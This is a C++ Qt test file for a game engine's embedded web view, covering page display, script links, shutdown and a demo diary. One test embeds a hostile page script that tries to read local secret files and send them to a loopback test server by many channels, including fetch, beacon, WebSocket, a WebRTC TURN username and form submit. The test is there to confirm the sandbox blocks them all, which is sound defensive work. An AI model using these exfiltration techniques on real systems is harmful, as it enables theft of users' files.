// The web page of mode "2" in the real browser view on an X server: the
// view starts only when its page is shown, a page written by a run shows its
// accented text, a click on a script link runs the script once and shows the
// new page, a page's script reads no file and reaches no one, the window may
// end while a page is being written, and the demo's diary works as a player
// meets it.
#include "shell/web_view.h"

#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>

#include <QApplication>
#include <QElapsedTimer>
#include <QImage>
#include <QMouseEvent>
#include <QTemporaryDir>
#include <algorithm>
#include <functional>

#include "online/test_http_server.h"
#include "shell/app.h"
#include "shell/browser.h"
#include "world/game_fixture.h"
#include "world/gamesession.h"
#include "world/parser.h"
#include "world/webpage.h"

namespace kv {
namespace {

// A socket on loopback (TCP or UDP) that only notes whether anything
// reached it: a connection or a datagram.
class Trap {
 public:
  explicit Trap(int type) : fd_(socket(AF_INET, type | SOCK_CLOEXEC, 0)) {
    sockaddr_in a{};
    a.sin_family = AF_INET;
    a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t len = sizeof a;
    bind(fd_, reinterpret_cast<sockaddr*>(&a), len);
    if (type == SOCK_STREAM) listen(fd_, 4);
    getsockname(fd_, reinterpret_cast<sockaddr*>(&a), &len);
    port_ = ntohs(a.sin_port);
  }
  ~Trap() { close(fd_); }
  std::string Port() const { return std::to_string(port_); }
  bool Reached() const {
    pollfd p{fd_, POLLIN, 0};
    return poll(&p, 1, 0) > 0;
  }

 private:
  int fd_;
  int port_ = 0;
};

class WebWindow : public GameTest {
 protected:
  void SetUp() override {
    GameTest::SetUp();
    AppServices replace;
    replace.desktop = &rec;
    replace.audio = &rec;
    app = std::make_unique<GameApp>(g, replace);
    window = &app->window;
    web = window->WebView();
    window->ShowCentred();
  }
  void TearDown() override { app.reset(); }

  // Delivers events until `done` holds; false when it never does.
  static bool Until(const std::function<bool()>& done, int ms = 20000) {
    QElapsedTimer t;
    t.start();
    while (!done()) {
      if (t.elapsed() > ms) return false;
      QApplication::processEvents(QEventLoop::AllEvents, 20);
    }
    return true;
  }
  // The page file shown and loaded in full.
  bool PageFileShown() {
    return Until([this] {
      return web->Browser() && web->ReadyState() == 4 &&
             web->Browser()->Url() == QUrl::fromLocalFile(QString::fromStdString(Path("tmp.htm")));
    });
  }
  QVariant Js(const QString& js) {
    QVariant out;
    bool got = false;
    web->Browser()->RunJavaScript(js, [&](const QVariant& v) {
      out = v;
      got = true;
    });
    EXPECT_TRUE(Until([&] { return got; }));
    return out;
  }
  QString PlainText() { return Js("document.body ? document.body.innerText : ''").toString(); }
  void Click(QPoint at) {
    QWidget* target = web->Browser()->InputWidget();
    ASSERT_NE(target, nullptr);
    const QPointF p(at), global(target->mapToGlobal(at));
    QMouseEvent press(QEvent::MouseButtonPress, p, global, Qt::LeftButton, Qt::LeftButton,
                      Qt::NoModifier);
    QMouseEvent release(QEvent::MouseButtonRelease, p, global, Qt::LeftButton, Qt::NoButton,
                        Qt::NoModifier);
    QApplication::sendEvent(target, &press);
    QApplication::sendEvent(target, &release);
  }
  // The centre of the first element that `selector` finds (of its first
  // line, when it wraps), in view pixels.
  QPoint CentreOf(const QString& selector) {
    const QVariantList r =
        Js("(function(){var r=document.querySelector(\"" + selector +
           "\").getClientRects()[0];return [r.left+r.width/2,r.top+r.height/2];})()")
            .toList();
    EXPECT_EQ(r.size(), 2) << selector.toStdString();
    if (r.size() != 2) return {};
    return QPoint(r[0].toInt(), r[1].toInt());
  }

  std::unique_ptr<GameApp> app;
  MainWindow* window = nullptr;
  WebViewWidget* web = nullptr;
};

TEST_F(WebWindow, BrowserStartsOnlyWhenThePageIsShown) {
  // The empty page of a game load goes to an area no one sees yet.
  g.Act([this] { ShowEmptyPage(g, "000080"); });
  Run({"setmode= 1", "'quadro'"});
  EXPECT_FALSE(web->Started());
  Run({"setmode= 2"});
  ASSERT_TRUE(web->Started());
  // The switch waited for its empty page without giving up; the run's end
  // then showed the page file.
  EXPECT_TRUE(g.debugLines.empty()) << g.debugLines.front();
  EXPECT_TRUE(PageFileShown());

  // Later empty pages are written into the blank page the view goes to.
  g.Act([this] { ShowEmptyPage(g, "000080"); });
  EXPECT_TRUE(Until([this] { return web->ReadyState() == 4; }, 5000));
  EXPECT_TRUE(g.debugLines.empty()) << g.debugLines.front();
  EXPECT_EQ(web->Browser()->Url(), QUrl("about:blank"));
  EXPECT_EQ(Js("getComputedStyle(document.body).backgroundColor").toString().toStdString(),
            "rgb(0, 0, 128)");
}

TEST_F(WebWindow, PageShowsAccentsAndAScriptLinkRunsOnceAClick) {
  Script("pagina", {"setmode= 2", "'<p id=t>Olá — “diário” do faroleiro</p>'",
                    "linktel= Virar a página,vira"});
  Script("vira", {"reg+ 10,1", "'<p id=t>Página virada</p>'"});
  g.s.regs[10] = "0";
  RunScript("pagina");
  ASSERT_TRUE(PageFileShown());
  EXPECT_TRUE(PlainText().contains(QString::fromUtf8("Olá — “diário” do faroleiro")));
  // Margins and colours as the page's body gives them (leftmargin=10 and
  // topmargin=0 count, marginwidth=0 does not).
  auto body = [this](const char* property) {
    return Js(QString("getComputedStyle(document.body).") + property).toString().toStdString();
  };
  EXPECT_EQ(body("marginLeft"), "10px");
  EXPECT_EQ(body("marginTop"), "0px");
  EXPECT_EQ(body("marginRight"), "8px");
  EXPECT_EQ(body("backgroundColor"), "rgb(33, 148, 57)");
  EXPECT_EQ(body("color"), "rgb(255, 255, 0)");

  const QPoint link = CentreOf("a");
  ASSERT_FALSE(link.isNull());
  Click(link);
  ASSERT_TRUE(Until([this] { return PlainText().contains(QString::fromUtf8("Página virada")); }));
  ASSERT_TRUE(PageFileShown());
  // Nothing else arrives late.
  Until([] { return false; }, 300);
  EXPECT_EQ(g.s.regs[10], "1");
  EXPECT_EQ(g.s.scriptName, "vira");
  EXPECT_TRUE(g.reportedErrors.empty());
}

// A page whose script tries every way to read a file, outside the game
// folder and in it, and to send what it got out: to a server on loopback,
// through the desktop's browser, and into a game script by a script link.
TEST_F(WebWindow, PageScriptReadsNoFileAndReachesNoOne) {
  QTemporaryDir outside;
  SaveBytes(outside.filePath("segredo.txt").toStdString(), "SEGREDO-FORA");
  SaveBytes(Path("privado.txt"), "SEGREDO-DENTRO");
  SaveBytes(Path("outra.htm"), "<p>SEGREDO-PAGINA</p>");
  QImage picture(60, 40, QImage::Format_RGB32);
  picture.fill(Qt::red);
  ASSERT_TRUE(picture.save(QString::fromStdString(Path("farol.png"))));
  testing::TestHttpServer server([](const testing::TestHttpServer::Request&,
                                    testing::TestHttpServer::Connection& c) {
    c.Send(testing::TestHttpServer::Answer(200, "RECEBIDO", "Access-Control-Allow-Origin: *\r\n"));
  });
  Trap udp(SOCK_DGRAM), tcp(SOCK_STREAM);
  // Paths without their first "/": the script puts either file address in
  // front. The page names files as the game does ("file:///"), and also in
  // a form built at run time that no rewriting of the page text can see.
  const std::string secret = outside.filePath("segredo.txt").toStdString().substr(1);
  const std::string own = Path("privado.txt").substr(1);
  const std::string page = Path("outra.htm").substr(1);
  Script(
      "pagina",
      {"setmode= 2", "display= farol.png,tel", "'<script>",
       "var asFile = \"fi\" + \"le:///\", asGame = \"file:///\";",
       "var secret = \"" + secret + "\", own = \"" + own + "\", page = \"" + page + "\";",
       "var out = \"" + server.base() + "\", tries = [];",
       "function xhr(label, url) { tries.push(new Promise(function (done) {",
       "  try { var x = new XMLHttpRequest(); x.open(\"GET\", url, false); x.send();",
       "        done(label + \"=\" + x.responseText); } catch (e) { done(label + \"-\"); } })); }",
       "function fet(label, url) { tries.push(fetch(url).then(function (r) { return r.text(); })",
       "  .then(function (t) { return label + \"=\" + t; }, function () { return label + \"-\"; "
       "})); }",
       "function frame(label, url) { tries.push(new Promise(function (done) {",
       "  var f = document.createElement(\"iframe\"); f.src = url;",
       "  f.onload = function () { try { done(label + \"=\" + f.contentDocument.body.innerText); }",
       "                          catch (e) { done(label + \"-\"); } };",
       "  setTimeout(function () { done(label + \"-\"); }, 3000);",
       "  document.body.appendChild(f); })); }",
       "xhr(\"xhrFora\", asFile + secret); xhr(\"xhrArquivo\", asFile + own);",
       "xhr(\"xhrJogo\", asGame + own);",
       "fet(\"fetchFora\", asFile + secret); fet(\"fetchJogo\", asGame + own);",
       "frame(\"frameFora\", asFile + secret); frame(\"frameJogo\", asGame + own);",
       "frame(\"framePagina\", asGame + page);", "function later(ms, f) { setTimeout(f, ms); }",
       "Promise.all(tries).then(function (got) {",
       "  var data = encodeURIComponent(got.join(\" \"));",
       "  new Image().src = out + \"imagem?\" + data;",
       "  fetch(out + \"fetch?\" + data).catch(function () {});",
       "  try { navigator.sendBeacon(out + \"beacon\", data); } catch (e) {}",
       "  try { new WebSocket(\"ws\" + out.substring(4) + \"ws\"); } catch (e) {}",
       // A peer connection from a frame's fresh window, to a STUN server
       // over UDP and a TURN server over TCP that is given the data.
       "  try { var holder = document.createElement(\"iframe\"); "
       "document.body.appendChild(holder);",
       "    var Peer = holder.contentWindow.RTCPeerConnection;",
       "    var peer = new Peer({iceServers: [{urls: \"stun:127.0.0.1:" + udp.Port() + "\"},",
       "      {urls: \"turn:127.0.0.1:" + tcp.Port() + "?transport=tcp\", username: data,",
       "       credential: \"x\"}]});", "    peer.createDataChannel(\"x\");",
       "    peer.createOffer().then(function (o) { return peer.setLocalDescription(o); });",
       "  } catch (e) {}",
       "  var f = document.createElement(\"iframe\"); f.src = out + \"quadro?\" + data;",
       "  document.body.appendChild(f);",
       "  later(200, function () { var a = document.createElement(\"a\");",
       "    a.href = out + \"clique?\" + data; document.body.appendChild(a); a.click(); });",
       "  later(400, function () { var m = document.createElement(\"form\");",
       "    m.action = out + \"formulario\"; document.body.appendChild(m); m.submit(); });",
       "  later(600, function () { location.href = out + \"navegar?\" + data; });",
       "  later(800, function () { location.href = \"Scp=sonda&Prm=\" + data; });",
       "  later(1200, function () { location.href = \"Scp=sonda2\"; });", "});", "</script>'"});
  // The game script that takes what the page sends: the text, then back to
  // the picture screen, so that the page stays and can try once more.
  Script("sonda", {"param= 11,prm", "reg+ 12,1", "setmode= 1"});
  Script("sonda2", {"reg= 13,sim"});
  g.s.regs[12] = "0";
  g.s.regs[13] = "nada";
  RunScript("pagina");
  ASSERT_TRUE(PageFileShown());
  // The game's own picture shows.
  EXPECT_EQ(Js("document.querySelector('img').naturalWidth").toInt(), 60);

  ASSERT_TRUE(Until([this] { return g.s.regs[12] != "0"; }));
  Until([] { return false; }, 1500);  // whatever else the page sends
  // The script link ran its script once, with what the page had: nothing
  // of either file, every way tried.
  EXPECT_EQ(g.s.regs[12], "1");
  EXPECT_EQ(g.s.regs[11],
            "xhrFora- xhrArquivo- xhrJogo- fetchFora- fetchJogo- frameFora- frameJogo- "
            "framePagina-");
  // One script link per page: the second one ran nothing.
  EXPECT_EQ(g.s.regs[13], "nada");
  EXPECT_TRUE(server.requests().empty()) << server.requests().front().head;
  EXPECT_FALSE(udp.Reached());
  EXPECT_FALSE(tcp.Reached());
  EXPECT_EQ(std::count_if(rec.trace.begin(), rec.trace.end(),
                          [](const std::string& t) { return t.rfind("open ", 0) == 0; }),
            0);
  EXPECT_TRUE(g.reportedErrors.empty());
}

// The program may end while the view still writes a text into its blank
// page: the page answers that write as it ends, and the view it answers
// must still be there.
TEST_F(WebWindow, WindowGoesWhileAPageIsBeingWritten) {
  Run({"setmode= 2"});
  ASSERT_TRUE(PageFileShown());
  web->Navigate("about:blank");
  ASSERT_TRUE(Until([this] { return web->ReadyState() == 4; }, 5000));
  web->ShowHtml("<body bgcolor=#008000><p>adeus</p>", QUrl());
  ASSERT_EQ(web->ReadyState(), 1);  // written from the event loop, which has not run
  app.reset();
}

// The demo game's diary, as a player meets it.
TEST_F(WebWindow, DemoDiaryPageWithItsPictureLinksAndTheWayBack) {
  CopyFiles("game");
  app->Start(Path("kelvoria"));
  g.Act([this] { TelAberDblClick(g); });
  RunScript("novo");
  for (const char* command : {"NORTE", "LESTE", "PEGAR O DI\xC1RIO", "LER O DI\xC1RIO"}) {
    g.d.Input.text = command;
    g.Act([this] { SubmitCommand(g); });
  }
  ASSERT_TRUE(g.reportedErrors.empty()) << g.reportedErrors[0];
  ASSERT_TRUE(PageFileShown());
  EXPECT_TRUE(PlainText().contains(QString::fromUtf8("12 de março")));
  // The picture came from the game folder.
  EXPECT_EQ(Js("document.querySelector('img').naturalWidth").toInt(), 670);

  Click(CentreOf("a[href='Scp=leitura2']"));
  ASSERT_TRUE(Until([this] { return PlainText().contains(QString::fromUtf8("última página")); }));
  ASSERT_TRUE(PageFileShown());

  // The outside address goes to the browser; the diary stays.
  rec.trace.clear();
  Click(CentreOf("a[href^='https:']"));
  ASSERT_TRUE(Until([this] { return !rec.trace.empty(); }, 5000));
  EXPECT_EQ(rec.trace, Lines{"open https://pt.wikipedia.org/wiki/Farol"});
  Until([] { return false; }, 300);
  EXPECT_EQ(web->Browser()->Url(), QUrl::fromLocalFile(QString::fromStdString(Path("tmp.htm"))));
  EXPECT_TRUE(PlainText().contains(QString::fromUtf8("última página")));

  // Closing the diary goes back into the game.
  Click(CentreOf("a[href='Scp=casa']"));
  ASSERT_TRUE(Until([this] { return g.s.mode == ScreenMode::Picture; }, 5000));
  EXPECT_EQ(g.s.scriptName, "casa");
  EXPECT_TRUE(window->WidgetOf("Tela")->isVisibleTo(window));
  EXPECT_TRUE(g.reportedErrors.empty());
}

}  // namespace
}  // namespace kv
